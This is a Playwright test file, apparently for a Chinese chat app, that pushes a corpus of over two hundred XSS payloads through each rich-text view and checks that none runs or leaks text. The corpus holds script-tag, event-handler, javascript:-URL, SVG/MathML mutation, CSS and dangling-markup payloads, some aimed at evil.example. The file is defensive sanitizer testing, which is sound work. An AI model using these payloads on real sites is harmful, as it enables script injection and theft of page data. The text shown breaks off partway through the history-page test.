// Hostile HTML through every way the app shows rich text: the streamed chat answer, the
// whole (typed-out) chat answer, the chat welcome and the history loaded into the chat, the
// history page, the home welcome card and the two agreement pages. Each path gets the whole
// corpus in one page load; nothing may run (no call of the page's __x, no dialog, no console
// error from a payload, no request carrying the page's text, no navigation), and the rendered
// view may hold no dangerous element or attribute. A second table checks that raw HTML that
// does not end never hides the text after it.
import type { Locator, Page, WebSocketRoute } from '@playwright/test'
import { test, expect, SMS_CODE, freshPhone, type Records, type StandIn } from './fixtures'

/**
 * Ends each record on the hub's socket. One socket message can carry several records, so incoming
 * text is split at this character and outgoing records get it appended.
 */
const RS = '\u001e'
/** The category of saved answers. */
const CATEGORY_COLLECT = '13690839971909'
/**
 * Stands in the dangling payloads as text of the page. expectInert searches the noted request
 * addresses for it; being only letters and hyphens, it reads the same after URL encoding.
 */
const SECRET = 'SECRET-PAGE-TEXT'
/**
 * The number names the payload, so a failing check shows which one ran: a 3 in the list of calls
 * means the third entry of the corpus.
 */
const JS = (n: number) => `__x(${n})`

/** Payloads by family; `N` stands for the payload's number in what it runs. */
const families: Record<string, string[]> = {
  'script in every spelling': [
    '<script>N</script>',
    '<SCRIPT>N</SCRIPT>',
    '<ScRiPt>N</sCrIpT>',
    '<script >N</script >',
    '<script/x>N</script>',
    '<script\n>N</script\n>',
    '<script type="text/javascript">N</script>',
    '<script type=module>N</script>',
    '<script src=data:,N></script>',
    '<script src="data:text/javascript,N"></script>',
    '<scr<script>ipt>N</scr</script>ipt>',
    '<<script>script>N<</script>/script>',
    '<script>/*</script>*/N</script>',
    '</script><script>N</script>',
    '<script\x0c>N</script>',
    '<script>N<!--',
    '<svg><script>N</script></svg>',
    '<svg><script href="data:,N" /></svg>',
    '<math><script>N</script></math>',
    '<script>document.write("<img src=x onerror=N>")</script>',
  ],
  'event attributes': [
    '<img src=x onerror=N>',
    '<img src=x onerror="N">',
    "<img src=x onerror='N'>",
    '<img src=x onerror=`N`>',
    '<img src=x OnErRoR=N>',
    '<img src=x onerror =N>',
    '<img src=x onerror\n=N>',
    '<img/src="x"/onerror="N">',
    '<img src="x" onerror="&#95;&#95;x(0)">',
    '<img src="https://e.example/a.png" onload=N onerror=N>',
    '<img src=x:x onerror=eval(src) alt=N>',
    '<img src=x onerror=eval(atob("X194KDAp"))>',
    '<img """><script>N</script>">',
    '<body onload=N>',
    '<svg onload=N>',
    '<svg/onload=N>',
    '<details open ontoggle=N>',
    '<video src=x onerror=N></video>',
    '<video><source onerror=N></video>',
    '<audio src=x onerror=N></audio>',
    '<input autofocus onfocus=N>',
    '<select autofocus onfocus=N></select>',
    '<textarea autofocus onfocus=N></textarea>',
    '<keygen autofocus onfocus=N>',
    '<marquee onstart=N>x</marquee>',
    '<div onmouseover=N>悬停</div>',
    '<div onpointerenter=N style="position:fixed;inset:0">全屏</div>',
    '<a onclick=N>点我</a>',
    '<a href="#" onclick="N;return false">点我</a>',
    '<span onfocus=N tabindex=0 autofocus>x</span>',
    '<iframe onload=N></iframe>',
    '<object data=x onerror=N></object>',
    '<embed src=x onload=N>',
    '<style onload=N></style>',
    '<link rel=stylesheet href=x onerror=N>',
    '<form onsubmit=N><button>x</button></form>',
    '<button onclick=N>按钮</button>',
    '<x onclick=N>自定义</x>',
    '<my-element onclick=N>自定义元素</my-element>',
    '<table background=x onerror=N><tr><td onmouseover=N>x</td></tr></table>',
    '<p onclick=N>段落</p>',
    '<b onmouseover=N>粗</b>',
    '<frameset onload=N>',
    '<html onmouseover=N>',
    '<isindex type=image src=1 onerror=N>',
    '<div onwheel=N>滚轮</div>',
    '<div onpointerdown=N>按下</div>',
    '<div ontouchstart=N>触摸</div>',
    '<div onfocusin=N tabindex=1>焦点</div>',
    '<div onscrollend=N style="overflow:auto">滚动</div>',
    '<div oncontentvisibilityautostatechange=N style="content-visibility:auto">可见</div>',
    '<div popover id=p onbeforetoggle=N>弹层</div><button popovertarget=p>开</button>',
    '<img src=x onerror="window[\'__x\'](0)">',
    '<img src=x onerror=top.__x(0)>',
    '<img src=x onerror=(__x)(0)>',
    '<img src=x onerror=&#95;&#95;x&#40;0&#41;>',
    '<img src=x onerror=\\u005f_x(0)>',
  ],
  'javascript:, data: and vbscript: URLs': [
    '<a href="javascript:N">链接</a>',
    '<a href="JaVaScRiPt:N">链接</a>',
    '<a href="java\tscript:N">链接</a>',
    '<a href="java&#x09;script:N">链接</a>',
    '<a href="java&#x0A;script:N">链接</a>',
    '<a href="&#106;avascript:N">链接</a>',
    '<a href="&#x6A;avascript:N">链接</a>',
    '<a href="&#0000106avascript:N">链接</a>',
    '<a href="javascript&colon;N">链接</a>',
    '<a href="javas&#99;ript:N">链接</a>',
    '<a href=" javascript:N">链接</a>',
    '<a href="&#1;javascript:N">链接</a>',
    '<a href="\u0001javascript:N">链接</a>',
    '<a href="javascript://%0aN">链接</a>',
    '<a href="vbscript:msgbox(1)">链接</a>',
    '<a href="data:text/html,<script>N</script>">链接</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">链接</a>',
    '<a href="//evil.example/x">链接</a>',
    '<a href="/\\evil.example/x">链接</a>',
    '<area href="javascript:N">',
    '<iframe src="javascript:N"></iframe>',
    '<iframe src="data:text/html,<script>N</script>"></iframe>',
    '<embed src="javascript:N">',
    '<object data="javascript:N"></object>',
    '<img src="javascript:N">',
    '<img src="data:image/svg+xml,<svg onload=N>">',
    '<form action="javascript:N"><input type=submit></form>',
    '<form><button formaction="javascript:N">提交</button></form>',
    '<input type=image formaction="javascript:N" src=x>',
    '<svg><a xlink:href="javascript:N"><text x=1 y=10>svg</text></a></svg>',
    '<math><mi xlink:href="javascript:N">m</mi></math>',
    '[链接](javascript:N)',
    '[链接](JAVASCRIPT:N)',
    '[链接](<javascript:N>)',
    '[链接](javascript:N "标题")',
    '[链接](data:text/html,<script>N</script>)',
    '[链接](vbscript:msgbox)',
    '![图](javascript:N)',
    '![图](data:image/png;base64,AAAA)',
    '<javascript:N>',
    '[引用][j]\n\n[j]: javascript:N',
    '[链接](https://e.example "x\\" onmouseover=\\"N")',
    '<https://e.example/"onmouseover="N>',
    '<a href="  &#9;javascript:N">链接</a>',
    '<a href="javascript&#58;N">链接</a>',
    '<a href="javascript&#x3A;N">链接</a>',
    '<a href="jav&#x61;script:N">链接</a>',
    '<a href="JAVASCRIPT:N">链接</a>',
    '<a href="javascript:\u2028N">链接</a>',
    '<a href="%6Aavascript:N">链接</a>',
    '<a href="livescript:N">链接</a>',
    '<a href="mocha:N">链接</a>',
    '<img src="vbscript:N">',
    '<a href="data:text/html;charset=utf-8,%3Cscript%3EN%3C/script%3E">链接</a>',
    '[链接](java\tscript:N)',
    '[链接](&#106;avascript:N)',
    '[链接](javascript&colon;N)',
  ],
  'svg and math namespace confusion': [
    '<svg><animate onbegin=N attributeName=x dur=1s>',
    '<svg><set attributeName=onmouseover to=N>',
    '<svg><foreignObject><img src=x onerror=N></foreignObject></svg>',
    '<svg><style><img src=x onerror=N></style></svg>',
    '<svg></p><style><a id="</style><img src=1 onerror=N>">',
    '<math><mtext><table><mglyph><style><img src=x onerror=N>',
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=N>"></style></h1>',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=N>',
    '<svg><desc><img src=x onerror=N></desc></svg>',
    '<math><annotation-xml encoding="text/html"><img src=x onerror=N></annotation-xml></math>',
    '<svg><image href="javascript:N" />',
    '<svg><use href="data:image/svg+xml,<svg id=x onload=N>#x" />',
    '<svg><![CDATA[><img src=x onerror=N>]]></svg>',
    '<math><![CDATA[</math><img src=x onerror=N>]]>',
    '<div><svg><title><img src=x onerror=N></title></svg></div>',
    '<table><svg><style><img src=x onerror=N>',
    '<svg><animatetransform onbegin=N attributeName=transform>',
    '<svg><a><animate attributeName=href to=javascript:N begin=0 /><text y=10>t</text></a></svg>',
  ],
  'noscript, style, template, textarea and other raw-text mutations': [
    '<noscript><p title="</noscript><img src=x onerror=N>">',
    '<noembed><img title="</noembed><img src=x onerror=N>">',
    '<noframes><img title="</noframes><img src=x onerror=N>">',
    '<style><img src=x onerror=N></style>',
    '<style>*{display:none}</style>',
    '<template><img src=x onerror=N></template>',
    '<template><script>N</script></template>',
    '<textarea></textarea><img src=x onerror=N>',
    '<textarea><img src=x onerror=N></textarea>',
    '<title><img src=x onerror=N></title>',
    '<xmp><img src=x onerror=N></xmp>',
    '<plaintext><img src=x onerror=N>',
    '<iframe><img src=x onerror=N></iframe>',
    '<a title="&lt;/a&gt;&lt;img src=x onerror=N&gt;">x</a>',
    '<!--><img src=x onerror=N>-->',
    '<!-- --!><img src=x onerror=N>-->',
    '<!--<img src="--><img src=x onerror=N//">',
    '<![CDATA[><img src=x onerror=N>]]>',
    '<?xml x><img src=x onerror=N>?>',
    '<select><template><img src=x onerror=N></template></select>',
    '<table><caption><svg><style><img src=x onerror=N>',
    '<p title="</p><img src=x onerror=N>">',
  ],
  'srcdoc, formaction, base, meta refresh': [
    '<iframe srcdoc="<script>parent.N</script>"></iframe>',
    '<iframe srcdoc="&lt;img src=x onerror=parent.N&gt;"></iframe>',
    '<base href="javascript:N//">',
    '<base href="https://evil.example/">',
    '<meta http-equiv="refresh" content="0;url=javascript:N">',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
    '<meta charset="x-imap4-modified-utf7">',
    '<link rel=import href="data:text/html,<script>N</script>">',
    '<link rel=stylesheet href="https://evil.example/x.css">',
    '<form id=f action="https://evil.example"><input name=a></form><button form=f formaction="javascript:N">x</button>',
    '<object type="text/html" data="data:text/html,<script>N</script>"></object>',
    '<portal src="javascript:N"></portal>',
    '<iframe srcdoc="<img src=x onerror=parent.N>"></iframe>',
    '<frame src="javascript:N">',
    '<meta http-equiv="set-cookie" content="a=b">',
    '<meta http-equiv="content-security-policy" content="default-src *">',
    '<base href="//evil.example">',
  ],
  CSS: [
    '<div style="background:url(javascript:N)">背景</div>',
    '<div style="background-image:url(\'javascript:N\')">背景</div>',
    '<div style="width:expression(N)">表达式</div>',
    '<div style="behavior:url(x.htc)">行为</div>',
    '<div style="-moz-binding:url(https://evil.example/x.xml#x)">绑定</div>',
    '<span style="color:red;background:url(https://evil.example/track)">红</span>',
    '<span style="color: expression(N)">色</span>',
    '<span style="color: \\72 ed">转义</span>',
    '<span style="co/**/lor:red">注释</span>',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">覆盖</div>',
    '<style>@import "https://evil.example/x.css";</style>',
    '<style>body{background:url(javascript:N)}</style>',
    '<div style="content:url(data:image/svg+xml,<svg onload=N>)">内容</div>',
    '<div style="background:u\\rl(javascript:N)">转义</div>',
    '<div style="background:&#117;rl(javascript:N)">实体</div>',
    '<span style="color:red;x:expression(N)">混合</span>',
    '<span style="font-weight:bold;background:url(//evil.example/t)">跟踪</span>',
  ],
  'dangling markup': [
    `<img src="https://evil.example/?${SECRET}`,
    `<img src='https://evil.example/?${SECRET}`,
    `<a href="https://evil.example/?${SECRET}">`,
    `<form action="https://evil.example"><textarea name=x>${SECRET}`,
    `<meta name=x content='${SECRET}`,
    `<base target='${SECRET}`,
    `<table background="https://evil.example/?${SECRET}`,
    `<input value='${SECRET}`,
    `<button formaction="https://evil.example/?${SECRET}`,
  ],
  'clobbering and odd names': [
    '<img name=getElementById>',
    '<form id=__x><input name=attributes></form>',
    '<a id=__xss href="javascript:N">clobber</a>',
    '<img id=app src=x>',
    '<a data-x="1" aria-label="x" target=_blank href="https://e.example">外链</a>',
    '<div is="x-foo" onclick=N>is</div>',
    '<svg><a id="x"><animate attributeName=href values=javascript:N /><text y=10>a</text></a></svg>',
  ],
  'Markdown and code around HTML': [
    '```html\n<script>N</script>\n```',
    '`<img src=x onerror=N>`',
    '    <script>N</script>',
    '- <img src=x onerror=N>\n- <a href="javascript:N">项</a>',
    '| a | b |\n| - | - |\n| <img src=x onerror=N> | <a href="javascript:N">x</a> |',
    '> <script>N</script>',
    '[<img src=x onerror=N>](https://e.example)',
    '**<img src=x onerror=N>**',
    '<div>\n\n<img src=x onerror=N>\n\n</div>',
    '<details><summary>x</summary><img src=x onerror=N></details>',
  ],
}

/** Every payload with its own number in what it runs, and the family it belongs to. */
const corpus = Object.entries(families)
  .flatMap(([family, list]) => list.map((payload) => ({ family, payload })))
  .map((p, i) => ({ ...p, n: i + 1, text: p.payload.replace(/\bN\b/g, JS(i + 1)).replace(/__x\(0\)/g, JS(i + 1)) }))

/** All payloads as one answer: half as blocks of their own, half inside a paragraph. */
const CORPUS_TEXT = corpus.map((p, i) => (i % 2 === 0 ? p.text : `前文 ${p.text} 后文`)).join('\n\n')
/** Every fourth payload (each family is in it): the typewriter shows ten characters a second. */
const TYPED_TEXT = corpus
  .filter((_, i) => i % 4 === 0)
  .map((p) => p.text)
  .join('\n\n')
/** The corpus cut in a few records (the history page and the chat history show one answer per record). */
const CORPUS_RECORDS = Array.from({ length: 5 }, (_, k) =>
  corpus
    .filter((_, i) => i % 5 === k)
    .map((p) => p.text)
    .join('\n\n'),
)

/**
 * Builds the configuration document served to the app. Only streamEnable differs between callers:
 * with true the tests answer in pieces, with false in one whole message. Guest mode is off on both
 * platforms, since these tests go through the login centre or a signed-in account.
 */
function chatConfig(streamEnable: boolean): unknown {
  return {
    code: 200,
    message: 'success',
    data: {
      data: {
        guestMode: { android: false, ios: false },
        aiEnable: true,
        guideEnable: true,
        contentSafeEnable: false,
        streamEnable,
        maxWordLen: { ai: 500 },
        phoneEnable: true,
        passwdEnable: true,
      },
    },
  }
}

/**
 * Runs in the test process and not in the page, so these calls do not show up among the requests a
 * Watch notes. Success is judged by the code inside the JSON envelope: anything but 200 throws
 * with the address and the server's message. The result is returned untyped, and callers cast it
 * to the shape they need.
 */
async function post(url: string, body: unknown, token?: string): Promise<unknown> {
  const headers: Record<string, string> = { 'Content-Type': 'application/json' }
  if (token) headers.Authorization = `Bearer ${token}`
  const response = await fetch(url, { method: 'POST', headers, body: JSON.stringify(body) })
  const envelope = (await response.json()) as { code: number; message?: string; result?: unknown }
  if (envelope.code !== 200) throw new Error(`${url}: ${envelope.message ?? envelope.code}`)
  return envelope.result
}

/**
 * The listeners set in openApp keep adding to these arrays while the page lives. Callers hold the
 * same object, so expectInert sees everything noted up to the moment it reads them.
 */
interface Watch {
  dialogs: string[]
  requests: string[]
  errors: string[]
}

/**
 * Signs a fresh account in through the API and opens the app on the home tab with it;
 * notes every dialog, request and page error from then on.
 */
async function openSignedIn(page: Page, server: StandIn): Promise<{ watch: Watch; phone: string; token: string }> {
  const phone = freshPhone()
  // The code has to be requested before the login that uses it. A new phone number gives each test
  // its own account, so stored messages and the gift do not carry over from another one.
  await post(`${server.url}/api/sysAuth/smsCaptcha`, { phone })
  const tokens = (await post(`${server.url}/api/sysAuth/phoneLogin`, { phone, code: SMS_CODE })) as {
    accessToken: string
    refreshToken: string
  }
  // An init script runs before the page's own scripts, so the app finds the login in storage when
  // it starts. It must be registered before openApp navigates.
  await page.addInitScript(
    (auth) => {
      // Init scripts run again on every navigation. Session storage outlives a reload in the same
      // tab, so the flag keeps a second run from overwriting what the app has saved since.
      if (!sessionStorage.getItem('hostile-seeded')) {
        // The state is turned into JSON twice: the stored value is a JSON string that itself
        // contains JSON, and reading it back takes two parses.
        localStorage.setItem('vuex', JSON.stringify(JSON.stringify({ authInfo: auth, guideInfo: { current: 4, completed: false } })))
        sessionStorage.setItem('hostile-seeded', '1')
      }
    },
    { token: tokens.accessToken, refresh: tokens.refreshToken },
  )
  const watch = await openApp(page, server)
  await expect(page).toHaveURL(/#\/pages\/index\/index$/, { timeout: 15_000 })
  const claim = page.getByRole('button', { name: '立即领取' })
  // The gift popup may or may not come. The second handler accepts only its absence after 4 000
  // ms; because it is passed to the same then call, a failing click or a popup that stays open
  // still fails the test.
  await claim.waitFor({ timeout: 4_000 }).then(
    async () => {
      await claim.click()
      await expect(claim).toBeHidden()
    },
    () => undefined,
  )
  return { watch, phone, token: tokens.accessToken }
}

/** Opens the app with the payloads' hook in place; notes dialogs, requests and page errors. */
async function openApp(page: Page, server: StandIn): Promise<Watch> {
  // All listeners are attached before the navigation at the end, so the launch itself is covered
  // too.
  const watch: Watch = { dialogs: [], requests: [], errors: [] }
  page.on('dialog', (dialog) => {
    watch.dialogs.push(dialog.message())
    // Once a dialog listener exists, Playwright leaves closing the dialog to it. Without the
    // dismissal the page would stay blocked and the test would end in a timeout instead of showing
    // the message.
    void dialog.dismiss()
  })
  page.on('request', (request) => watch.requests.push(request.url()))
  page.on('pageerror', (error) => watch.errors.push(error.message))
  await page.addInitScript(() => {
    const hits: number[] = []
    // Properties defined this way can be neither reassigned nor redefined, so a payload such as
    // the link with the id "__xss" cannot put itself in place of the list. Each new document
    // starts with an empty list.
    Object.defineProperty(window, '__xss', { value: hits })
    Object.defineProperty(window, '__x', { value: (n: number) => hits.push(n) })
  })
  await page.goto(`${server.url}/`)
  return watch
}

async function openChat(page: Page): Promise<Locator> {
  await page.getByText('AI脑洞大开').click()
  await expect(page).toHaveURL(/#\/pages\/index\/ai$/)
  const chat = page.locator('[data-page="pages/index/ai"]')
  // This line of text marks the chat as drawn, so callers can fill in a question or load the
  // history straight away.
  await expect(chat.getByText('查看更多对话')).toBeVisible()
  return chat
}

/** Stands between the page and the hub: the robot's answer to the next question is `answer`. */
async function answerWith(page: Page, answer: (msgId: string, ws: WebSocketRoute) => void): Promise<void> {
  // Only sockets opened after this call are routed. Tests therefore call answerWith before
  // openSignedIn launches the app.
  await page.routeWebSocket(/\/hubs\//, (ws) => {
    // The real hub stays connected behind the route. Setting a message handler stops the automatic
    // forwarding in that direction, so both handlers have to pass messages on themselves.
    const hub = ws.connectToServer()
    ws.onMessage((message) => {
      const text = String(message)
      // The question goes to the server first, so it is still handled and acknowledged there; only
      // the answer is replaced.
      hub.send(text)
      // Matches a question to the robot and takes its id: a record with "msgId":"42" gives "42".
      // Handshakes and pings do not match and get no answer. The id must be sent back because the
      // reply names the question it belongs to.
      const msgId = /"target":"ClientsSendToRobot".*"msgId":"(\d+)"/.exec(text)?.[1]
      if (msgId) answer(msgId, ws)
    })
    hub.onMessage((message) => {
      // The stand-in's own answer is left out; the ack and pings pass.
      const frames = String(message)
        .split(RS)
        .filter((f) => f !== '' && !/"messageType":(?:0|4|5|6)\b/.test(f))
      // Splitting removed the end marks, so each record that is kept gets its own back. If a
      // message held nothing but the server's answer, nothing is sent on: of an acknowledgement
      // and a type 4 record, only the acknowledgement passes.
      if (frames.length > 0) ws.send(frames.map((f) => f + RS).join(''))
    })
  })
}

/**
 * Shapes a record as the hub's own call of ReceiveMessage. In these tests type 0 carries a whole
 * answer, type 4 one piece of a streamed answer, and type 6 with an empty text ends the stream.
 */
const reply = (msgId: string, messageType: number, message: string) =>
  JSON.stringify({ type: 1, target: 'ReceiveMessage', arguments: [{ msgId, messageType, message }] }) + RS

/** Deterministic pieces of 1 to 40 code units (they cut through tags, entities and emoji). */
function piecesOf(text: string): string[] {
  const out: string[] = []
  // A fixed start value cuts the same text at the same places on every run, so a failure can be
  // repeated. From 7 the first step gives 1282168116, whose remainder by 40 is 36, so the first
  // piece has 37 code units. Later products are too large for exact numbers and get rounded, but
  // in the same way each time.
  let s = 7
  // The position advances by the size of the piece, which is at least 1, so the loop ends. The
  // last piece may be shorter, and joining the pieces gives the text back. An empty text gives no
  // pieces.
  for (let i = 0; i < text.length;) {
    s = (s * 1103515245 + 12345) % 2147483648
    const size = 1 + (s % 40)
    out.push(text.slice(i, i + size))
    i += size
  }
  return out
}

/**
 * The names are in lower case because they are compared with localName, which is lower case for
 * HTML elements. Real SVG elements can keep capitals, as foreignObject does; the namespace check
 * in dangerIn reports those.
 */
const DANGEROUS_TAGS = new Set([
  'script',
  'style',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'applet',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'option',
  'svg',
  'math',
  'link',
  'meta',
  'base',
  'template',
  'noscript',
  'noembed',
  'noframes',
  'xmp',
  'plaintext',
  'title',
  'audio',
  'video',
  'source',
  'track',
  'portal',
  'marquee',
  'keygen',
  'isindex',
  'details',
  'area',
  'map',
  'animate',
  'set',
  'image',
  'use',
  'foreignobject',
  'html',
  'body',
  'head',
])
/**
 * Any other attribute is reported, which covers every event handler as well as id, target and data
 * names. For href, src, style and rel the value is checked too.
 */
const ALLOWED_ATTRS = new Set(['href', 'src', 'alt', 'title', 'style', 'class', 'colspan', 'rowspan', 'start', 'width', 'height', 'rel'])
/**
 * An address needs http or https with a host, mailto, tel, or a path from the root.
 * "/static/a.png" passes; "//evil.example/x" and a slash followed by a backslash do not, because
 * browsers read both as another host. A bare "x" fails as well.
 */
const SAFE_URL = /^(?:https?:\/\/[^\s/\\]|mailto:|tel:|\/(?![/\\]))/i
/**
 * The whole attribute has to consist of the three listed properties. "color:rgb(1, 2,
 * 3);font-weight:bold" passes, while one background among them fails the lot. Colons, slashes and
 * backslashes are refused in a value, which rules out comments and escaped letters. An empty style
 * passes.
 */
const SAFE_STYLE = /^(?:\s*(?:color|font-weight|text-align):[^;:()\\/]*(?:\([\d\s.,%/a-z]*\))?\s*;?)*$/i

/** What in the rendered views (the elements `selector` finds) could run or mislead. */
async function dangerIn(page: Page, selector: string): Promise<string[]> {
  // The function runs in the browser and cannot see the constants of this module, so the lists and
  // patterns are handed over as plain arrays and strings.
  return page.evaluate(
    ({ selector, tags, attrs, safeUrl, safeStyle }) => {
      const found: string[] = []
      const url = new RegExp(safeUrl, 'i')
      const style = new RegExp(safeStyle, 'i')
      const roots = [...document.querySelectorAll(selector)]
      // Without this line, a selector that finds nothing would give an empty list and pass as a
      // view with nothing wrong in it.
      if (roots.length === 0) found.push(`no view matches ${selector}`)
      for (const root of roots) {
        for (const el of root.querySelectorAll('*')) {
          const tag = el.localName
          // The one button a view may hold: a code block's copy button, as the renderer writes it.
          const copyButton =
            tag === 'button' && el.attributes.length === 1 && el.getAttribute('class') === 'q-code__copy' && el.textContent === '复制代码'
          // The namespace test reports everything inside an svg or math element, whatever its
          // name. The exception for the copy button is narrow: one attribute, that exact class and
          // that exact text, so a button from a payload is still reported.
          if ((tags.includes(tag) && !copyButton) || el.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`<${tag}>`)
          // A formula drawn by KaTeX (only the renderer's own drawing carries role="img"; the
          // cleaning drops role from anything it is given) sizes its parts with inline styles.
          const drawnFormula = el.closest('.q-math[role="img"]') !== null
          for (const attr of el.attributes) {
            const name = attr.name.toLowerCase()
            // Inside a drawn formula only style, role and aria attributes are let through. An
            // event handler or a link there still goes through the checks below.
            if (drawnFormula && (name === 'style' || name === 'role' || name.startsWith('aria-'))) continue
            // An "is" that the cleaning emptied stays in the markup (the browser writes it back) and names nothing.
            if (name === 'is' && attr.value === '') continue
            // Each attribute yields at most one finding: first its name, then the value for the
            // kinds that have a rule. Addresses are trimmed before the test because browsers
            // ignore spaces around them.
            if (!attrs.includes(name)) found.push(`<${tag} ${name}>`)
            else if ((name === 'href' || name === 'src') && !url.test(attr.value.trim())) found.push(`<${tag} ${name}="${attr.value}">`)
            else if (name === 'style' && !style.test(attr.value)) found.push(`<${tag} style="${attr.value}">`)
            else if (name === 'rel' && attr.value !== 'noopener noreferrer') found.push(`<${tag} rel="${attr.value}">`)
          }
        }
      }
      // Searched in the whole document, because a base element anywhere changes how every relative
      // address on the page is resolved.
      if (document.querySelector('base')) found.push('<base> in the document')
      // The findings are readable strings, so a failed comparison with the empty list prints the
      // elements and attributes at fault.
      return found
    },
    { selector, tags: [...DANGEROUS_TAGS], attrs: [...ALLOWED_ATTRS], safeUrl: SAFE_URL.source, safeStyle: SAFE_STYLE.source },
  )
}

/** Nothing ran, nothing carried the page's text away, nothing dangerous is left in the views. */
async function expectInert(page: Page, watch: Watch, selector: string, origin: string): Promise<void> {
  // Give pictures, frames and timers a moment to fire anything they might.
  await page.waitForTimeout(500)
  // Read first, since the numbers name the payloads that ran. Payload n is the entry at index n -
  // 1 of the corpus.
  expect(await page.evaluate(() => (window as unknown as { __xss: number[] }).__xss)).toEqual([])
  expect(watch.dialogs).toEqual([])
  expect(watch.errors).toEqual([])
  // A request to another host is no failure by itself, since a picture with an https address is
  // allowed. What counts is the marker text in an address, or a script scheme that was actually
  // requested.
  expect(watch.requests.filter((u) => u.includes(SECRET) || /^(?:javascript|vbscript):/i.test(u))).toEqual([])
  // Catches a payload that moved the page elsewhere. The comparison is exact, so callers must pass
  // the bare origin without a closing slash.
  expect(new URL(page.url()).origin).toBe(origin)
  expect(await dangerIn(page, selector)).toEqual([])
}

test.describe('hostile HTML runs nothing on any rendering path', () => {
  // Rendering the corpus, scrolling through it and the waits in between can take far longer than
  // Playwright's usual 30 seconds per test.
  test.describe.configure({ timeout: 240_000 })

  test(`the corpus holds ${corpus.length} payloads in ${Object.keys(families).length} families`, () => {
    // A floor against losing payloads in an edit: with a family emptied by mistake, the rendering
    // tests would still pass, only with less to show.
    expect(corpus.length).toBeGreaterThanOrEqual(200)
    // Payloads that run something differ by their number, so this mainly finds repeats among those
    // without a placeholder, such as a remote style sheet listed twice.
    expect(new Set(corpus.map((p) => p.text)).size).toBe(corpus.length)
  })

  test('streamed chat answer', async ({ page, server }) => {
    // The configuration and the socket route come before openSignedIn, because that call launches
    // the app.
    server.setDocument('config-chat', chatConfig(true))
    await answerWith(page, (msgId, ws) => {
      for (const piece of piecesOf(CORPUS_TEXT)) ws.send(reply(msgId, 4, piece))
      // The end record lets the chat finish the answer; the wait for the send button further down
      // depends on it.
      ws.send(reply(msgId, 6, ''))
    })
    const { watch } = await openSignedIn(page, server)
    const chat = await openChat(page)
    await chat.getByPlaceholder('请输入问题向我提问').fill('给我一些例子')
    await chat.getByRole('button', { name: '发送' }).click()
    const answer = chat.locator('.ai-bubble--robot').last()
    await expect(answer).toContainText('前文', { timeout: 60_000 })
    // The send button coming back marks the end of the answer. Looking earlier could inspect a
    // view that is only half built.
    await expect(chat.getByRole('button', { name: '发送' })).toBeVisible({ timeout: 60_000 })
    // Hover over the answer and tap the links the cleaning left without an address, as a reader would.
    await answer.hover()
    // The event is dispatched straight to each link, without Playwright's checks for size or
    // cover, so empty or hidden links get their tap too.
    for (const link of await answer.locator('a:not([href])').all()) await link.dispatchEvent('click')
    await expectInert(page, watch, '[data-page="pages/index/ai"] .ai-bubble--robot .q-richtext', server.url)
  })

  test('whole chat answer, typed out (a quarter of the corpus)', async ({ page, server }) => {
    server.setDocument('config-chat', chatConfig(false))
    // Installed before the app loads, so that the typewriter's timers belong to the controlled
    // clock.
    await page.clock.install()
    let typing = false
    await answerWith(page, (msgId, ws) => {
      // One record of type 0 carries the full text, matching the configuration with streaming off.
      // The typing on screen is then the app's own work.
      ws.send(reply(msgId, 0, TYPED_TEXT))
      typing = true
    })
    const { watch } = await openSignedIn(page, server)
    const chat = await openChat(page)
    await chat.getByPlaceholder('请输入问题向我提问').fill('给我一些例子')
    await chat.getByRole('button', { name: '发送' }).click()
    // The clock may only be run ahead once the answer has gone out; otherwise the time would pass
    // with nothing to type.
    await expect.poll(() => typing).toBe(true)
    // 100 ms per character: the clock runs the typewriter to its end.
    await page.clock.runFor(100 * (TYPED_TEXT.length + 3))
    const answer = chat.locator('.ai-bubble--robot').last()
    // The controls under the answer are taken as the sign that typing is over, so the complete
    // text is inspected.
    await expect(answer.locator('.ai-sets')).toBeVisible()
    await expectInert(page, watch, '[data-page="pages/index/ai"] .ai-bubble--robot .q-richtext', server.url)
  })

  test('chat welcome and the history loaded into the chat', async ({ page, server, records }) => {
    // Set before the launch so that the chat finds the corpus as its welcome text.
    records.setCommonInfo('机器人欢迎语', CORPUS_TEXT)
    const { watch, phone } = await openSignedIn(page, server)
    // Seeding needs the account, which exists only after the sign-in, and has to come before the
    // history is loaded into the chat.
    seedHistory(records, phone)
    const chat = await openChat(page)
    await expect(chat.locator('.ai-bubble--robot').first()).toContainText('前文')
    const rows = chat.locator('.ai-page__list > .ai-row')
    const before = await rows.count()
    await chat.getByText('查看更多对话').click()
    // Each stored record brings a question row and an answer row, so the five records add at least
    // ten rows to those counted before.
    await expect.poll(() => rows.count()).toBeGreaterThanOrEqual(before + 2 * CORPUS_RECORDS.length)
    // An answer far from the view keeps only a box of its height: passing over the whole list
    // draws each one (again, from its HTML).
    const answersDrawn = await chat.locator('.ai-page__list').evaluate(async (list) => {
      // Holds the positions of the rows in the list, so an answer that is drawn at several scroll
      // positions counts once.
      const rows = new Set<number>()
      // Steps of half a view make neighbouring stops overlap, so no row is skipped. The height is
      // read anew each round because rows can change size when they are drawn.
      for (let top = 0; top <= list.scrollHeight; top += list.clientHeight / 2) {
        list.scrollTop = top
        await new Promise((resolve) => setTimeout(resolve, 100))
        for (const bubble of list.querySelectorAll('.ai-bubble--robot')) rows.add([...list.children].indexOf(bubble.closest('.ai-row')!))
      }
      return rows.size
    })
    // One welcome and five stored answers make six. A smaller number would mean that some payloads
    // were never turned into elements.
    expect(answersDrawn).toBe(1 + CORPUS_RECORDS.length)
    // The selector is not limited to the robot's bubbles, so rich text in the questions, which
    // carry payloads too, would be inspected as well.
    await expectInert(page, watch, '[data-page="pages/index/ai"] .ai-bubble .q-richtext', server.url)
  })

  test('history page', async ({ page, server, records }) => {
    const { watch, phone } = await openSignedIn(page, server)
    seedHistory(records, phone)
    await page.getByRole('button', { name: '打开侧边导航栏' }).click()
    await page.getByRole('dialog', { name: '侧边导航栏' }).getByText('历史记录', { exact: true }).click()
    const history = page.locator('[data-page="pages/index/history"]')
    await expect(history.locator('.history__answer')).toHaveCount(CORPUS_RECORDS.length)
